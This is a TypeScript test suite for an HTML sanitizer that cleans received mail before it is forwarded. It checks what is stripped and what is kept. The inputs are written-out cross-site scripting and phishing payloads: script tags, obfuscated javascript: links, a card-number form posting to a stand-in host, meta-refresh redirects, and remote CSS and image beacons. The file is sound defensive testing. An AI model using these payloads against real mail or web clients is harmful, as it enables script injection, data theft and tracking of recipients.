import { outgoingHtml, outgoingStyle } from './outgoing_html';

const SERVER = 'https://mail.example.com';
const out = (html: string) => outgoingHtml(html, SERVER);

describe('what a forward sends of a received mail', () => {
  it.each([
    ['a script', '<p>Hi</p><script>alert(1)</script>', '<p>Hi</p>'],
    ['an event handler', '<p onclick="x()" onmouseover=y>Hi</p>', '<p>Hi</p>'],
    ['a javascript: link', '<a href=" jav&#x09;ascript:alert(1)">Go</a>', '<a>Go</a>'],
    ['a data: link', '<a href="data:text/html,<script>x</script>">Go</a>', '<a>Go</a>'],
    [
      'a form to another host',
      '<form action="https://evil.test/"><p>Pay</p><input name="card-number"><button>Send</button></form>',
      '<div><p>Pay</p></div>',
    ],
    [
      'frames and objects',
      '<iframe src="https://evil.test/"></iframe><object data="x.swf"></object><embed src="y">',
      '',
    ],
    [
      'base and meta',
      '<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test/">Text',
      'Text',
    ],
    ['a style sheet link', '<link rel="stylesheet" href="https://evil.test/a.css">Text', 'Text'],
    [
      'remote CSS in a style',
      '<p style="color:red; background:url(https://evil.test/p.gif); margin:0">A</p>',
      '<p style="color:red; margin:0">A</p>',
    ],
    ['an escaped url()', '<p style="background:u\\rl(https://evil.test/)">A</p>', '<p>A</p>'],
    [
      'an import in a sheet',
      '<style>@import url(https://evil.test/a.css); p{color:red}</style><p>A</p>',
      '<style> p{color:red}</style><p>A</p>',
    ],
    [
      'a sheet that loads',
      '<style>p{color:red;background:url(https://evil.test/x)}</style>',
      '<style>p{color:red;}</style>',
    ],
    ['svg with script', '<svg><script>alert(1)</script><a xlink:href="javascript:x">y</a></svg>Text', 'Text'],
    ['a comment Outlook reads', '<!--[if mso]><img src="https://evil.test/o.png"><![endif]-->Text', 'Text'],
    [
      'a document wrapper',
      '<html><head><title>T</title></head><body><p>Body</p></body></html>',
      '<p>Body</p>',
    ],
    ['a held picture without address', '<img data-varnu-blocked="1" alt="Logo"><p>A</p>', '<p>A</p>'],
    ['a picture at a javascript: address', '<img src="javascript:alert(1)" alt="x">', ''],
    [
      'a srcset with one bad candidate',
      '<img src="https://cdn.test/a.png" srcset="https://cdn.test/a2.png 2x, javascript:x 3x">',
      '<img src="https://cdn.test/a.png">',
    ],
  ])('leaves out %s', (_name, html, expected) => {
    expect(out(html)).toBe(expected);
  });

  it.each([
    ['remote pictures with their addresses', '<img src="https://cdn.test/logo.png" alt="Logo" width="100">'],
    ["the server's inline pictures as it gave them", '<img src="/api/attachments/m1/a2" alt="Chart">'],
    ['pictures in the mail itself', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="Dot">'],
    [
      'inline styles and layout',
      '<table style="width:100%; border-collapse:collapse" cellpadding="4"><tbody><tr><td style="position:relative; color:#333">Cell</td></tr></tbody></table>',
    ],
    [
      'links people may open',
      '<a href="https://example.org/a?b=1&amp;c=2">Web</a> <a href="mailto:a@b.test">Mail</a> <a href="#top">Top</a>',
    ],
    ['text that looks like markup', '<p>1 &lt; 2 &amp; "quotes" &lt;script&gt;</p>'],
  ])('keeps %s', (_name, html) => {
    expect(out(html)).toBe(html);
  });

  it('draws forms and their parts as text, and unknown tags as spans', () => {
    expect(
      out(
        '<fieldset><legend>Choose</legend><label>Name</label></fieldset><o:p>x</o:p><custom-tag>y</custom-tag>',
      ),
    ).toBe('<div><div>Choose</div><span>Name</span></div><span>x</span><span>y</span>');
  });

  it('takes a deeply nested mail apart without running out of stack', () => {
    const deep = `${'<div>'.repeat(20_000)}Deep${'</div>'.repeat(20_000)}`;
    expect(out(deep)).toContain('Deep');
  });

  it('keeps declarations that load nothing', () => {
    expect(outgoingStyle('color: red; /* url(x) */ font-weight: bold; behavior: url(x.htc)')).toBe(
      'color: red; font-weight: bold',
    );
  });
});
